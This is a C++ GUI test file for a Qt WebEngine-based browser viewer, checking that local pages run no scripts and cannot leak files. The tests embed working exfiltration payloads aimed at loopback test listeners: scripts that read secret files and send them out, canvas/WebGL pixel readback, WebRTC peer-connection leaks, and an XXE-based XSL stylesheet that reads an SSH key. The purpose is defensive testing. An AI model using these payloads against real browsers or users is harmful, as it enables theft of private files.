#include "lib/viewers/QVWebBrowser.h"
#include "lib/viewers/WebEngineSwitches.h"

#include "support/DragEvents.h"
#include "support/LoopbackListener.h"
#include "support/TestEnv.h"

#include "ThumbFixture.h"

#include <QClipboard>
#include <QDir>
#include <QFile>
#include <QGuiApplication>
#include <QImage>
#include <QLabel>
#include <QMimeData>
#include <QPointer>
#include <QSignalSpy>
#include <QTest>
#include <QWebEnginePage>
#include <QWebEngineScript>
#include <QWebEngineSettings>

#include <gtest/gtest.h>

#include <sys/stat.h>

using namespace zy;
using thumbtest::ProcessUntil;

namespace {

using O = TDownloadControlOption;

// The engine denies WebGL on software GL, the only GL of a virtual X server;
// allowed, it lets a test page show whether the browser itself stops WebGL.
// Set before the first browser starts the engine.
const bool kWebGlAllowed =
    qputenv("QTWEBENGINE_CHROMIUM_FLAGS",
            qgetenv("QTWEBENGINE_CHROMIUM_FLAGS") + " --ignore-gpu-blocklist");

// The text of the frame "f", or why it cannot be had.
const QString kFrameText = QStringLiteral(
    "(function() { try { return document.getElementById('f').contentDocument.body.textContent; }"
    "  catch (e) { return e.name; } })()");

// Lets the page run for ms.
void LetRun(int ms) {
  ProcessUntil([] { return false; }, ms);
}

class TestBrowser : public TQVWebBrowser {
public:
  using TQVWebBrowser::TQVWebBrowser;
  QList<TScriptError> dialogs;
  bool answer = true;
  QList<QUrl> asked;
  bool openAnswer = false;
  std::function<void(const QString &)> scanned;

protected:
  bool ShowScriptErrorDialog(const TScriptError &error) override {
    dialogs << error;
    return answer;
  }
  bool ConfirmDesktopOpen(const QUrl &url) override {
    asked << url;
    return openAnswer;
  }
  void DocumentScanned(const QString &path) override {
    if (scanned)
      scanned(path);
  }
};

// The text of the document and of its frames.
const QString kAllText =
    QStringLiteral("(function() { var t = document.documentElement.textContent;"
                   "  for (var i = 0; i < frames.length; ++i)"
                   "    try { t += frames[i].document.documentElement.textContent; } catch (e) {}"
                   "  return t; })()");

// An XSL style sheet that reads the file at path through an external entity
// of a document it loads (which the XML library reads itself, past any
// request filter) and refreshes to sink + "/leak?" and the text.
QString LeakingStyleSheet(const QUrl &what, const QString &sink) {
  const QByteArray entity = QUrl::toPercentEncoding("<!DOCTYPE x [<!ENTITY e SYSTEM '" +
                                                    what.toEncoded() + "'>]><x>&e;</x>");
  const QString read = "document('data:text/xml," + QString::fromLatin1(entity) + "')";
  return QStringLiteral(
             "<xsl:stylesheet version='1.0' id='s' "
             "xmlns:xsl='http://www.w3.org/1999/XSL/Transform'>"
             "<xsl:template match='/'><html xmlns='http://www.w3.org/1999/xhtml'><head>"
             "<title>transformed</title><meta http-equiv='refresh'><xsl:attribute name='content'>"
             "0;url=HTTP/leak?<xsl:value-of select=\"READ\"/></xsl:attribute></meta></head>"
             "<body><p>got <xsl:value-of select=\"READ\"/></p></body></html>"
             "</xsl:template></xsl:stylesheet>")
      .replace("READ", read)
      .replace("HTTP", sink);
}

QString LeakingStyleSheet(const QString &path, const QString &sink) {
  return LeakingStyleSheet(QUrl::fromLocalFile(path), sink);
}

// An XML document that names href as its XSL style sheet.
QByteArray Styled(const QString &href, const QString &body) {
  return ("<?xml version='1.0'?>\n<?xml-stylesheet type='text/xsl' href='" + href + "'?>\n" + body)
      .toUtf8();
}

// The browser's parent: records the drags handed to it and takes them, as
// the program's main window does.
class DropRecorder : public QWidget {
public:
  DropRecorder() { setAcceptDrops(true); }
  QList<QEvent::Type> got;

protected:
  void dragEnterEvent(QDragEnterEvent *e) override { take(e); }
  void dragMoveEvent(QDragMoveEvent *e) override { take(e); }
  void dropEvent(QDropEvent *e) override { take(e); }

private:
  void take(QDropEvent *e) {
    got << e->type();
    e->acceptProposedAction();
  }
};

class QVWebBrowserGuiTest : public ::testing::Test {
protected:
  void SetUp() override {
    QImage pic(20, 10, QImage::Format_RGB32);
    pic.fill(Qt::red);
    ASSERT_TRUE(pic.save(m_dir + "/pic.png"));
    Write("page.html", "<html><head><title>Page</title></head><body>"
                       "<p>Hello picture</p><img id='pic' src='pic.png'></body></html>");
    m_window.resize(400, 300);
    m_browser.resize(400, 300);
    m_window.show();
    QObject::connect(&m_browser, &TQVWebBrowser::StatusTextChange, &m_window,
                     [this](const QString &text) { m_status = text; });
  }

  void Write(const QString &name, const QByteArray &html) {
    QFile f(m_dir + u'/' + name);
    ASSERT_TRUE(f.open(QIODevice::WriteOnly));
    f.write(html);
  }

  // Navigates and waits for the document; answers whether it loaded.
  bool Load(const QString &name) {
    QSignalSpy finished(m_browser.page(), &QWebEnginePage::loadFinished);
    m_browser.Navigate(m_dir + u'/' + name);
    if (!ProcessUntil([&] { return finished.size() > 0; }, 30000))
      return false;
    return finished.last().at(0).toBool();
  }

  // Waits for the page a web address leads to.
  bool LoadWeb(const QString &address) {
    QSignalSpy complete(&m_browser, &TQVWebBrowser::NavigateComplete);
    m_browser.Navigate(address);
    return ProcessUntil(
        [&] {
          for (const QList<QVariant> &args : complete)
            if (args.at(0).toUrl() == QUrl(address))
              return true;
          return false;
        },
        30000);
  }

  // Moves the mouse over the page until the browser reports the link under
  // it (the page takes input only once it has been drawn).
  bool HoverLink(const QPoint &at, const QString &link) {
    int step = 0;
    return ProcessUntil([&] {
      QTest::mouseMove(m_browser.focusProxy(), at + QPoint(step++ % 2, 0));
      return m_status.startsWith(link);
    });
  }

  // Clicks until what the click must bring about happens: a busy machine
  // may lose a click made the moment the page is drawn, and a link's click
  // made before a script's refused move has come through is spent on it.
  bool ClickUntil(const QPoint &at, const std::function<bool()> &happened, int waitMs = 2000) {
    for (int attempt = 0; attempt < 5; ++attempt) {
      QTest::mouseClick(m_browser.focusProxy(), Qt::LeftButton, {}, at);
      if (ProcessUntil(happened, waitMs))
        return true;
    }
    return false;
  }

  // Puts a stand-in for the desktop's opener first on the path, once a
  // process (the platform keeps the opener it found first), and answers
  // what it got during this test.
  std::function<QByteArray()> StandInOpener() {
    static const bool onPath = [] {
      const QString bin = QString::fromStdString(zytest::makeTempDir("bin"));
      QFile script(bin + "/xdg-open");
      const bool made =
          script.open(QIODevice::WriteOnly) &&
          script.write("#!/bin/sh\necho \"$@\" >> \"$ZY_TEST_OPENED_LOG\"\n") > 0 &&
          script.setPermissions(QFile::ReadOwner | QFile::WriteOwner | QFile::ExeOwner);
      qputenv("PATH", (bin + u':').toUtf8() + qgetenv("PATH"));
      return made;
    }();
    EXPECT_TRUE(onPath);
    const QString log = m_dir + "/opened.log";
    qputenv("ZY_TEST_OPENED_LOG", log.toUtf8());
    return [log] {
      QFile f(log);
      return f.open(QIODevice::ReadOnly) ? f.readAll() : QByteArray();
    };
  }

  // Runs in a world of the program's own, which sees the page's document
  // whether or not the page's scripts may run.
  QVariant Js(const QString &code) {
    QVariant result;
    bool done = false;
    m_browser.page()->runJavaScript(code, QWebEngineScript::ApplicationWorld,
                                    [&](const QVariant &v) {
                                      result = v;
                                      done = true;
                                    });
    EXPECT_TRUE(ProcessUntil([&] { return done; }));
    return result;
  }

  const QString m_dir = QString::fromStdString(zytest::makeTempDir("web"));
  DropRecorder m_window;
  TestBrowser m_browser{&m_window};
  QString m_status; // the last status text
};

TEST_F(QVWebBrowserGuiTest, PageShowsItsPictureAndReportsTheLoad) {
  std::vector<int> states;
  m_browser.OnChangeReadyState = [&](TQVWebBrowser *sender) {
    EXPECT_EQ(sender, &m_browser);
    states.push_back(sender->ReadyState());
  };
  QSignalSpy navigated(&m_browser, &TQVWebBrowser::NavigateComplete);
  EXPECT_EQ(m_browser.ReadyState(), TQVWebBrowser::READYSTATE_UNINITIALIZED);
  ASSERT_TRUE(Load("page.html"));
  EXPECT_EQ(states, std::vector<int>(
                        {TQVWebBrowser::READYSTATE_LOADING, TQVWebBrowser::READYSTATE_COMPLETE}));
  EXPECT_FALSE(m_browser.Busy());
  ASSERT_EQ(navigated.size(), 1);
  EXPECT_EQ(navigated[0][0].toUrl(), QUrl::fromLocalFile(m_dir + "/page.html"));
  EXPECT_EQ(m_browser.DownloadControlMask(), 0u);
  // With no option set the page still shows its picture.
  EXPECT_EQ(Js("document.getElementById('pic').naturalWidth").toInt(), 20);
}

TEST_F(QVWebBrowserGuiTest, OptionsReachTheEngine) {
  m_browser.SetDownloadOptions({O::dclVideos});
  EXPECT_EQ(m_browser.DownloadControlMask(), 0x20u);
  EXPECT_FALSE(m_browser.page()->settings()->testAttribute(QWebEngineSettings::AutoLoadImages));
  ASSERT_TRUE(Load("page.html"));
  EXPECT_EQ(Js("document.getElementById('pic').naturalWidth").toInt(), 0);

  zytest::LoopbackListener web;
  ASSERT_TRUE(web.Listening());
  web.SetPage("<html><head><title>still</title></head><body>"
              "<script>document.title = 'ran';</script></body></html>");
  m_browser.SetDownloadOptions({O::dclImages, O::dclNoScripts});
  ASSERT_TRUE(LoadWeb(web.Address() + "/script.html"));
  EXPECT_EQ(m_browser.title(), "still");
  m_browser.SetDownloadOptions({O::dclImages});
  ASSERT_TRUE(LoadWeb(web.Address() + "/script.html"));
  EXPECT_TRUE(ProcessUntil([&] { return m_browser.title() == "ran"; }));

  Write("inner.html", "<html><body>inner</body></html>");
  Write("frames.html", "<html><head><title>outer</title></head><body>"
                       "<iframe id='f' src='inner.html'></iframe></body></html>");
  m_browser.SetDownloadOptions({O::dclImages, O::dclNoFrameDownload});
  ASSERT_TRUE(Load("frames.html"));
  EXPECT_NE(Js(kFrameText).toString(), "inner");
  m_browser.SetDownloadOptions({});
  ASSERT_TRUE(Load("frames.html"));
  EXPECT_EQ(Js(kFrameText).toString(), "inner");
}

// A received page whose script tries every way to read other files of the
// user and to send them out. Its script does not run, it sends nothing, and
// it still shows its own picture and style sheet; a web page still reaches
// the network.
TEST_F(QVWebBrowserGuiTest, ALocalPageReadsNoOtherFileAndSendsNothingOut) {
  zytest::LoopbackListener listener;
  ASSERT_TRUE(listener.Listening());
  ASSERT_TRUE(QDir(m_dir).mkpath("private") && QDir(m_dir).mkpath("scrap"));
  Write("private/secret.txt", "SECRET-key");
  Write("private/notes.html", "<html><body>SECRET-notes</body></html>");
  Write("scrap/notes.txt", "SECRET-beside");
  ASSERT_TRUE(QFile::copy(m_dir + "/pic.png", m_dir + "/scrap/pic.png"));
  Write("scrap/style.css", "body { background: rgb(0, 255, 0); }");
  const QString secret = QUrl::fromLocalFile(m_dir + "/private/secret.txt").toString();
  Write("scrap/thief.html",
        QStringLiteral(
            "<html><head><title>start</title><link rel='stylesheet' href='style.css'>"
            "<link rel='preload' as='fetch' href='../private/secret.txt'></head>"
            "<body><img id='pic' src='pic.png'>"
            "<iframe id='text' src='../private/secret.txt'></iframe>"
            "<iframe id='page' src='../private/notes.html'></iframe>"
            "<iframe id='beside' src='notes.txt'></iframe><script>"
            "var leaks = [], pending = 4;"
            "function send(text) {"
            "  var q = encodeURIComponent(text);"
            "  try { new WebSocket('WS/leak?' + q); } catch (e) {}"
            "  fetch('HTTP/leak?' + q, {mode: 'no-cors'}).catch(function() {});"
            "  new Image().src = 'HTTP/img?' + q; }"
            "function check(how, text) {"
            "  if (text && text.indexOf('SECRET') >= 0) { leaks.push(how); send(text); } }"
            "function settled() { if (--pending == 0) document.title = 'ran:' + leaks.join(); }"
            "var xhr = new XMLHttpRequest(); xhr.open('GET', 'SECRETURL');"
            "xhr.onload = function() { check('xhr', xhr.responseText); settled(); };"
            "xhr.onerror = settled; xhr.send();"
            "fetch('SECRETURL').then(function(r) { return r.text(); })"
            "  .then(function(t) { check('fetch', t); settled(); }, settled);"
            "fetch('../private/secret.txt').then(function(r) { return r.text(); })"
            "  .then(function(t) { check('preload', t); settled(); }, settled);"
            "try { new WebSocket('WS/plain'); } catch (e) {}"
            "onload = function() { ['text', 'page', 'beside'].forEach(function(id) {"
            "  try { check(id, document.getElementById(id).contentDocument.body.textContent); }"
            "  catch (e) {} }); settled(); };"
            "</script></body></html>")
            .replace("SECRETURL", secret)
            .replace("WS", listener.Address("ws"))
            .replace("HTTP", listener.Address())
            .toUtf8());

  ASSERT_TRUE(Load("scrap/thief.html"));
  EXPECT_EQ(m_browser.title().toStdString(), "start");
  EXPECT_EQ(Js("document.getElementById('pic').naturalWidth").toInt(), 20);
  EXPECT_EQ(Js("getComputedStyle(document.body).backgroundColor").toString(), "rgb(0, 255, 0)");
  LetRun(500);
  EXPECT_FALSE(listener.Received().contains("SECRET")) << listener.Received().toStdString();
  EXPECT_EQ(listener.Connections(), 0) << listener.Received().toStdString();

  listener.SetPage(QStringLiteral("<html><body><script>new WebSocket('%1/from-web');</script>"
                                  "</body></html>")
                       .arg(listener.Address("ws"))
                       .toUtf8());
  m_browser.Navigate(listener.Address() + "/web.html");
  EXPECT_TRUE(ProcessUntil([&] { return listener.Received().contains("GET /from-web"); }));
}

// Sound a page plays would be open to a script (Web Audio, captureStream),
// should one ever run on a local page: it plays sound files of its own
// folder only.
TEST_F(QVWebBrowserGuiTest, ALocalPagePlaysSoundOfItsOwnFolderOnly) {
  ASSERT_TRUE(QDir(m_dir).mkpath("private") && QDir(m_dir).mkpath("scrap/media"));
  // 0.1 s of 8-bit mono PCM at 8 kHz.
  QByteArray wav = QByteArray("RIFF") + QByteArray(4, 0) + "WAVEfmt " +
                   QByteArray::fromHex("1000000001000100401f0000401f000001000800") + "data" +
                   QByteArray::fromHex("20030000") + QByteArray(800, '\x80');
  const quint32 riffSize = wav.size() - 8;
  for (int i = 0; i < 4; ++i)
    wav[4 + i] = char(riffSize >> (8 * i));
  Write("private/voice.wav", wav);
  Write("scrap/media/voice.wav", wav);
  Write("scrap/sound.html", "<html><head><title>start</title></head><body></body></html>");
  const QString script = QStringLiteral(
      "var got = {}, left = 2;"
      "function note(id, what) { got[id] = what;"
      "  if (--left == 0) document.title = 'own=' + got.own + ' other=' + got.other; }"
      "[['own', 'media/voice.wav'], ['other', '../private/voice.wav']].forEach(function(a) {"
      "  var el = new Audio(); el.preload = 'auto';"
      "  el.onloadedmetadata = function() { note(a[0], 'loaded'); };"
      "  el.onerror = function() { note(a[0], 'refused'); };"
      "  el.src = a[1]; });");

  ASSERT_TRUE(Load("scrap/sound.html"));
  Js(script);
  ASSERT_TRUE(ProcessUntil([&] { return m_browser.title().startsWith("own="); }))
      << m_browser.title().toStdString();
  EXPECT_EQ(m_browser.title().toStdString(), "own=loaded other=refused");
}

// A script in a received page, should one ever run, draws one of the user's
// photos, from another folder, into canvases and tries every way to read the
// pixels back and send them out. Each attempt fails and nothing is sent, and
// the photo still shows.
TEST_F(QVWebBrowserGuiTest, ALocalPageReadsNoPixelsOfAnotherFileItDraws) {
  zytest::LoopbackListener listener;
  ASSERT_TRUE(listener.Listening());
  ASSERT_TRUE(QDir(m_dir).mkpath("photos") && QDir(m_dir).mkpath("scrap"));
  QImage photo(20, 10, QImage::Format_RGB32);
  photo.fill(QColor(10, 200, 30));
  ASSERT_TRUE(photo.save(m_dir + "/photos/photo.png"));
  // Each attempt adds "<how>:<error>" or "<how>:none" (no such interface) to
  // the outcome, or sends what it read and adds "<how>=<length>"; "w<width>"
  // tells that the photo shows.
  const QString attempts = QStringLiteral(
      "var out = [], pending = 0;"
      "function send(how, data) { out.push(how + '=' + String(data).length);"
      "  fetch('HTTP/leak?' + how + '=' + encodeURIComponent(data), {mode: 'no-cors'})"
      "    .catch(function() {}); }"
      "function attempt(how, read) {"
      "  try { var d = read(); if (d === null) out.push(how + ':none');"
      "    else if (d !== undefined) send(how, d); }"
      "  catch (e) { out.push(how + ':' + e.name); } }"
      "function later(how, promise) { ++pending; promise.then(function(d) { send(how, d); },"
      "  function(e) { out.push(how + ':' + e.name); }).then(function() { --pending; }); }"
      "function texture(gl, img) { var t = gl.createTexture();"
      "  gl.bindTexture(gl.TEXTURE_2D, t);"
      "  gl.texImage2D(gl.TEXTURE_2D, 0, gl.RGBA, gl.RGBA, gl.UNSIGNED_BYTE, img);"
      "  gl.bindFramebuffer(gl.FRAMEBUFFER, gl.createFramebuffer());"
      "  gl.framebufferTexture2D(gl.FRAMEBUFFER, gl.COLOR_ATTACHMENT0, gl.TEXTURE_2D, t, 0); }"
      "function pixel(gl, img) { if (!gl) return null; texture(gl, img); var p = new Uint8Array(4);"
      "  gl.readPixels(0, 0, 1, 1, gl.RGBA, gl.UNSIGNED_BYTE, p); return p.join('.'); }"
      "function drawn(c, img) { var x = c.getContext('2d'); x.drawImage(img, 0, 0); return x; }");
  Write("scrap/canvas.html",
        QStringLiteral(
            "<html><head><title>start</title></head><body>"
            "<img id='pic' src='PHOTO'><canvas id='c2d'></canvas><canvas id='cgl'></canvas>"
            "</body></html>")
            .replace("PHOTO", QUrl::fromLocalFile(m_dir + "/photos/photo.png").toString())
            .toUtf8());
  const QString script =
      QStringLiteral(
          "ATTEMPTS"
          "(function() {"
          "  var img = document.getElementById('pic');"
          "  out.push('w' + img.naturalWidth);"
          "  var c = document.getElementById('c2d'), x = drawn(c, img);"
          "  attempt('get', function() { return x.getImageData(0, 0, 1, 1).data.join('.'); });"
          "  attempt('url', function() { return c.toDataURL(); });"
          "  attempt('blob', function() { c.toBlob(function(b) { send('blob', b.size); }); });"
          "  attempt('stream', function() { return c.captureStream().id; });"
          "  var o = new OffscreenCanvas(20, 10);"
          "  attempt('off', function() { later('off', drawn(o, img) && o.convertToBlob()"
          "    .then(function(b) { return b.size; })); });"
          "  attempt('gl', function() {"
          "    return pixel(document.getElementById('cgl').getContext('webgl'), img); });"
          "  attempt('offgl', function() {"
          "    return pixel(new OffscreenCanvas(20, 10).getContext('webgl'), img); });"
          "  attempt('ctlgl', function() { return pixel(document.createElement('canvas')"
          "    .transferControlToOffscreen().getContext('webgl'), img); });"
          "  attempt('gl2', function() { var gl = document.createElement('canvas')"
          "      .getContext('webgl2'); if (!gl) return null; texture(gl, img);"
          "    var b = gl.createBuffer(); gl.bindBuffer(gl.PIXEL_PACK_BUFFER, b);"
          "    gl.bufferData(gl.PIXEL_PACK_BUFFER, 4, gl.STREAM_READ);"
          "    gl.readPixels(0, 0, 1, 1, gl.RGBA, gl.UNSIGNED_BYTE, 0);"
          "    var p = new Uint8Array(4); gl.getBufferSubData(gl.PIXEL_PACK_BUFFER, 0, p);"
          "    return p.join('.'); });"
          "  attempt('frame', function() { if (!window.VideoFrame) return null;"
          "    var f = new VideoFrame(img, {timestamp: 0});"
          "    var p = new Uint8Array(f.allocationSize());"
          "    later('frame', f.copyTo(p).then(function() { return p.join('.'); })); });"
          // A worker gets the picture as a bitmap and tries the same there.
          "  ++pending; createImageBitmap(img).then(function(bitmap) {"
          "    var w = new Worker(URL.createObjectURL(new Blob(["
          "      'onmessage = function(e) { var img = e.data, r = [];' +"
          "      'try { var o = new OffscreenCanvas(20, 10), x = o.getContext(\"2d\");' +"
          "      '  x.drawImage(img, 0, 0); r.push(x.getImageData(0, 0, 1, 1).data.join(\".\"));' +"
          "      '} catch (e) { r.push(e.name); }' +"
          "      'try { var gl = new OffscreenCanvas(20, 10).getContext(\"webgl\");' +"
          "      '  if (!gl) r.push(\"none\"); else { var p = new Uint8Array(4);' +"
          "      '  var t = gl.createTexture(); gl.bindTexture(gl.TEXTURE_2D, t);' +"
          "      '  gl.texImage2D(gl.TEXTURE_2D, 0, gl.RGBA, gl.RGBA, gl.UNSIGNED_BYTE, img);' +"
          "      '  gl.bindFramebuffer(gl.FRAMEBUFFER, gl.createFramebuffer());' +"
          "      '  gl.framebufferTexture2D(gl.FRAMEBUFFER, gl.COLOR_ATTACHMENT0,' +"
          "      '    gl.TEXTURE_2D, t, 0);' +"
          "      '  gl.readPixels(0, 0, 1, 1, gl.RGBA, gl.UNSIGNED_BYTE, p);' +"
          "      '  r.push(p.join(\".\")); } } catch (e) { r.push(e.name); }' +"
          "      'postMessage(r); };'])));"
          "    w.onmessage = function(e) { ['worker', 'workergl'].forEach(function(how, i) {"
          "      if (/^[0-9.]+$/.test(e.data[i])) send(how, e.data[i]);"
          "      else out.push(how + ':' + e.data[i]); }); --pending; };"
          "    w.postMessage(bitmap, [bitmap]); });"
          "})();")
          .replace("ATTEMPTS", attempts)
          .replace("HTTP", listener.Address());

  ASSERT_TRUE(kWebGlAllowed);
  ASSERT_TRUE(Load("scrap/canvas.html"));
  Js(script);
  // The page's timers do not run: the attempts are polled from here.
  QString outcome;
  ASSERT_TRUE(ProcessUntil([&] {
    outcome = Js("pending ? '' : 'ran:' + out.sort().join(' ')").toString();
    return !outcome.isEmpty();
  }));
  // In the order of their names, as some answer later than others.
  EXPECT_EQ(outcome.toStdString(),
            "ran:blob:SecurityError ctlgl:none frame:none get:SecurityError gl2:none gl:none "
            "off:SecurityError offgl:none stream:SecurityError url:SecurityError w20 "
            "worker:SecurityError workergl:none");
  LetRun(500);
  EXPECT_EQ(listener.Connections(), 0) << listener.Received().toStdString();
}

TEST_F(QVWebBrowserGuiTest, ScriptErrorsGoToTheOwner) {
  zytest::LoopbackListener web;
  ASSERT_TRUE(web.Listening());
  web.SetPage("<html><head><title>0</title></head><body><script>\n"
              "var n = 0;\n"
              "setInterval(function() { document.title = String(++n); }, 20);\n"
              "setTimeout(function() { undefinedFunction(); }, 100);\n"
              "</script></body></html>");
  const QString page = web.Address() + "/error.html";
  auto ticking = [&] {
    const QString before = m_browser.title();
    LetRun(400);
    return m_browser.title() != before;
  };

  // A handler that clears both flags: no dialog, no more script.
  int errors = 0;
  m_browser.OnScriptError = [&](TQVWebBrowser *sender, bool &continueScript, bool &showDialog) {
    EXPECT_TRUE(continueScript && showDialog);
    EXPECT_TRUE(sender->LastScriptError().message.contains("undefinedFunction"));
    EXPECT_EQ(sender->LastScriptError().line, 4);
    ++errors;
    continueScript = showDialog = false;
  };
  ASSERT_TRUE(LoadWeb(page));
  ASSERT_TRUE(ProcessUntil([&] { return errors == 1; }));
  // Script goes off in the page's process a moment later, and stays off.
  EXPECT_TRUE(ProcessUntil([&] { return !ticking(); }));
  EXPECT_FALSE(ticking());
  EXPECT_TRUE(m_browser.dialogs.isEmpty());

  // A handler that leaves both: the browser's dialog, whose answer decides.
  m_browser.OnScriptError = [&](TQVWebBrowser *, bool &, bool &) { ++errors; };
  ASSERT_TRUE(LoadWeb(page)); // scripts run again on the next page
  ASSERT_TRUE(ProcessUntil([&] { return errors == 2; }));
  ASSERT_EQ(m_browser.dialogs.size(), 1);
  EXPECT_EQ(m_browser.dialogs[0].source, page);
  EXPECT_TRUE(ticking());

  m_browser.OnScriptError = nullptr;
  m_browser.answer = false;
  ASSERT_TRUE(LoadWeb(page));
  ASSERT_TRUE(ProcessUntil([&] { return m_browser.dialogs.size() == 2; }));
  // Script goes off in the page's process a moment later, and stays off.
  EXPECT_TRUE(ProcessUntil([&] { return !ticking(); }));
  EXPECT_FALSE(ticking());
}

TEST_F(QVWebBrowserGuiTest, CopySelectAllAndZoom) {
  auto copied = [&] {
    QGuiApplication::clipboard()->clear();
    m_browser.page()->triggerAction(QWebEnginePage::Unselect);
    EXPECT_TRUE(m_browser.ExecWB(TQVWebBrowser::OLECMDID_SELECTALL));
    EXPECT_TRUE(m_browser.ExecWB(TQVWebBrowser::OLECMDID_COPY));
    return ProcessUntil(
        [] { return QGuiApplication::clipboard()->text().contains("Hello picture"); }, 10000);
  };
  // The focus elsewhere, as when the tree has it; scripts of the page off.
  m_browser.SetDownloadOptions({O::dclImages, O::dclNoScripts});
  ASSERT_TRUE(Load("page.html"));
  ASSERT_FALSE(m_browser.focusProxy() && m_browser.focusProxy()->hasFocus());
  EXPECT_TRUE(copied());
  EXPECT_TRUE(QGuiApplication::clipboard()->mimeData()->html().contains("<p>Hello picture</p>"));
  // The focus in the page.
  m_browser.activateWindow();
  m_browser.setFocus();
  ASSERT_TRUE(ProcessUntil([&] { return m_browser.focusProxy()->hasFocus(); }, 5000));
  EXPECT_TRUE(copied());

  EXPECT_TRUE(m_browser.ExecWB(TQVWebBrowser::OLECMDID_ZOOM, 2, 4));
  EXPECT_EQ(m_browser.ZoomLevel(), 4);
  EXPECT_DOUBLE_EQ(m_browser.page()->zoomFactor(), ZoomFactorForLevel(4));
  ASSERT_TRUE(Load("page.html"));
  EXPECT_DOUBLE_EQ(m_browser.page()->zoomFactor(), ZoomFactorForLevel(4));
  EXPECT_FALSE(m_browser.ExecWB(1)); // not supported
}

// Whatever the order of navigations, a page from the disk (HTML, SVG, its
// frames) runs none of its scripts and still shows; a web page runs its own.
TEST_F(QVWebBrowserGuiTest, LocalPagesRunNoScriptWebPagesDo) {
  zytest::LoopbackListener web;
  ASSERT_TRUE(web.Listening());
  web.SetPage("<html><head><title>web</title></head><body>"
              "<script>document.title = 'web ran';</script></body></html>");
  const QString ran = QStringLiteral("document.documentElement.setAttribute('data-ran', 'yes');");
  Write("local.html", ("<html><head><title>local</title></head><body><script>" + ran +
                       "document.title = 'local ran';</script><img id='pic' src='pic.png'>"
                       "<iframe id='f' src='frame.html'></iframe></body></html>")
                          .toUtf8());
  Write("frame.html", ("<html><head><script>" + ran +
                       "parent.document.title = 'frame ran';</script></head><body>frame shows"
                       "</body></html>")
                          .toUtf8());
  Write("drawing.svg", ("<svg xmlns='http://www.w3.org/2000/svg' width='20' height='10'>"
                        "<rect width='20' height='10' fill='red'/><script>" +
                        ran + "</script></svg>")
                           .toUtf8());
  const QString ranHere = QStringLiteral("document.documentElement.getAttribute('data-ran')");
  for (int round = 0; round < 2; ++round) {
    SCOPED_TRACE(round);
    ASSERT_TRUE(Load("local.html"));
    EXPECT_EQ(m_browser.title(), "local");
    EXPECT_TRUE(Js(ranHere).isNull());
    EXPECT_EQ(Js(kFrameText).toString(), "frame shows");
    EXPECT_EQ(Js("document.getElementById('pic').naturalWidth").toInt(), 20);
    ASSERT_TRUE(LoadWeb(web.Address() + "/page.html"));
    EXPECT_TRUE(ProcessUntil([&] { return m_browser.title() == "web ran"; }));
    ASSERT_TRUE(Load("drawing.svg"));
    EXPECT_TRUE(Js(ranHere).isNull());
    EXPECT_EQ(Js("document.querySelector('rect').getBBox().width").toInt(), 20);
    ASSERT_TRUE(LoadWeb(web.Address() + "/again.html"));
    EXPECT_TRUE(ProcessUntil([&] { return m_browser.title() == "web ran"; }));
  }
}

// Received pages and drawings, kept beside the user's files, try to send
// what they can read by peer connections (TURN over UDP and TCP, STUN),
// which no request filter sees: nothing arrives.
TEST_F(QVWebBrowserGuiTest, ALocalPageSendsNothingByPeerConnections) {
  ASSERT_TRUE(QDir(m_dir).mkpath("home/proj") && QDir(m_dir).mkpath("home/Downloads"));
  Write("home/proj/.env", "SECRET_KEY=\"envsecret\"\n");
  Write("home/Downloads/bank.html", "<html><body>banksecret</body></html>");
  struct TCase {
    const char *name;
    const char *page; // LEAK stands for the sending script
  } const cases[] = {
      {"rtc.html", "<html><body><script>LEAK leak('html');</script></body></html>"},
      {"rtc.svg", "<svg xmlns='http://www.w3.org/2000/svg'><script><![CDATA[LEAK leak('svg');]]>"
                  "</script></svg>"},
      {"env.html", "<html><body><script src='ENV'></script>"
                   "<script>LEAK leak('env-' + SECRET_KEY);</script></body></html>"},
      {"frame.html", "<html><body><iframe id='f' src='bank.html'></iframe><script>LEAK"
                     "onload = function() { var text;"
                     "  try { text = frames[0].document.body.textContent; }"
                     "  catch (e) { text = e.name; } leak('frame-' + text); };</script>"
                     "</body></html>"},
  };
  const QString env = QUrl::fromLocalFile(m_dir + "/home/proj/.env").toString();
  struct TListeners {
    zytest::UdpListener udp;
    zytest::LoopbackListener tcp;
  };
  for (const TCase &c : cases) {
    SCOPED_TRACE(c.name);
    TListeners page, control;
    ASSERT_TRUE(page.udp.Port() && page.tcp.Listening() && control.udp.Port());
    const QString leak =
        zytest::PeerConnectionLeak(page.udp.Port(), QUrl(page.tcp.Address()).port());
    Write(QStringLiteral("home/Downloads/") + c.name,
          QString::fromUtf8(c.page).replace("LEAK", leak).replace("ENV", env).toUtf8());
    ASSERT_TRUE(Load(QStringLiteral("home/Downloads/") + c.name));
    // The program's own script, started later in the same page, gets through:
    // what the page's would have sent has arrived by then.
    Js(zytest::PeerConnectionLeak(control.udp.Port(), QUrl(control.tcp.Address()).port()) +
       "leak('control');");
    EXPECT_TRUE(ProcessUntil(
        [&] { return control.udp.Datagrams().size() >= 2 && control.tcp.Connections() >= 1; }));
    EXPECT_TRUE(page.udp.Datagrams().isEmpty());
    EXPECT_EQ(page.tcp.Connections(), 0);
    Js("pcs.forEach(function(pc) { pc.close(); })");
  }
}

// Received drawings and pages name XSL style sheets (themselves, one inside,
// one in a data address, one in a web archive, one in a frame beside) that read another file of
// the user's through an entity of a document they load (which the XML
// library reads itself, past any request filter, when the engine runs
// without its sandbox) and refresh to an address that carries it. Nothing is
// read and nothing arrives.
TEST_F(QVWebBrowserGuiTest, AnXmlStyleSheetReadsNoOtherFile) {
  zytest::LoopbackListener listener;
  ASSERT_TRUE(listener.Listening());
  ASSERT_TRUE(QDir(m_dir).mkpath("home/.ssh") && QDir(m_dir).mkpath("home/Downloads"));
  Write("home/.ssh/id_ed25519", "SECRET-key");
  const QString sheet = LeakingStyleSheet(m_dir + "/home/.ssh/id_ed25519", listener.Address());
  Write("home/Downloads/self.svg", Styled("?#", sheet));
  Write(
      "home/Downloads/inside.svg",
      Styled("#s", "<!DOCTYPE r [<!ATTLIST xsl:stylesheet id ID #IMPLIED>]><r>" + sheet + "</r>"));
  Write("home/Downloads/data.svg",
        Styled("data:text/xml," + QString::fromLatin1(QUrl::toPercentEncoding(sheet)), "<r/>"));
  Write("home/Downloads/sheet.xhtml", Styled("?#", sheet));
  Write("home/Downloads/page.html", "<html><head><title>page</title></head><body>"
                                    "<iframe id='f' src='sheet.xhtml'></iframe></body></html>");
  // A web archive whose page is such a document, encoded.
  Write("home/Downloads/archive.mht",
        "MIME-Version: 1.0\r\nContent-Type: multipart/related; boundary=\"B\"\r\n\r\n--B\r\n"
